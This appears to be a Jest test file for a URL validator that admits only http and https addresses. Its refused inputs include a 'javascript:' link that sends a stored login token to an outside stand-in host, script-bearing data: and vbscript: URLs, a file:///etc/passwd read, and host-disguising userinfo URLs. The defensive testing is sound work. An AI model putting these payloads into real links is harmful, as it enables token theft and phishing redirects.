import { webAddress } from './webAddress';

describe('webAddress', () => {
  it.each([
    ['https://rede.example/comprovantes/1.pdf', 'https://rede.example/comprovantes/1.pdf'],
    ['http://127.0.0.1:4010/contratos/a.pdf', 'http://127.0.0.1:4010/contratos/a.pdf'],
    ['  HTTPS://Rede.Example/x.pdf\n', 'HTTPS://Rede.Example/x.pdf'],
    ['HtTp://rede.example', 'HtTp://rede.example'],
    ['https://rede.example:8443?x=1', 'https://rede.example:8443?x=1'],
    ['https://rede.example#fim', 'https://rede.example#fim'],
    [
      'https://rede.example/contato@rede.example.pdf',
      'https://rede.example/contato@rede.example.pdf',
    ],
    ['https://rede.example/a.pdf?de=x@y', 'https://rede.example/a.pdf?de=x@y'],
  ])('takes %j as %j', (value, address) => {
    expect(webAddress(value)).toBe(address);
  });

  it.each([
    "javascript:fetch('https://fora.example/?t='+localStorage.getItem('@LumevaStore:token'))",
    ' JavaScript:alert(1)',
    '\tJAVASCRIPT:alert(1)',
    'data:text/html,<script>alert(1)</script>',
    'vbscript:msgbox(1)',
    'file:///etc/passwd',
    'blob:https://rede.example/0b0c',
    'intent://scan/#Intent;scheme=zxing;end',
    'content://media/external/downloads/1',
    '/contratos/a.pdf',
    'contratos/a.pdf',
    '//fora.example/a.pdf',
    'https:/fora.example',
    'https:\\\\fora.example',
    'https://',
    'ht\ttps://rede.example',
    'https://rede.example/\u0000a.pdf',
    'ftp://rede.example/a.pdf',
    'https://127.0.0.1:4010@fora.example/contratos/a.pdf',
    'https://rede.example@fora.example/',
    'http://usuario:senha@rede.example/a.pdf',
    'https://rede.example:443@fora.example',
    'HTTPS://@fora.example/',
    'https://rede.example\\@fora.example/',
    '',
  ])('refuses %j', (value) => {
    expect(webAddress(value)).toBeUndefined();
  });

  it.each([null, undefined, 42, {}, ['https://rede.example']])(
    'refuses the non-text %j',
    (value) => {
      expect(webAddress(value)).toBeUndefined();
    },
  );
});
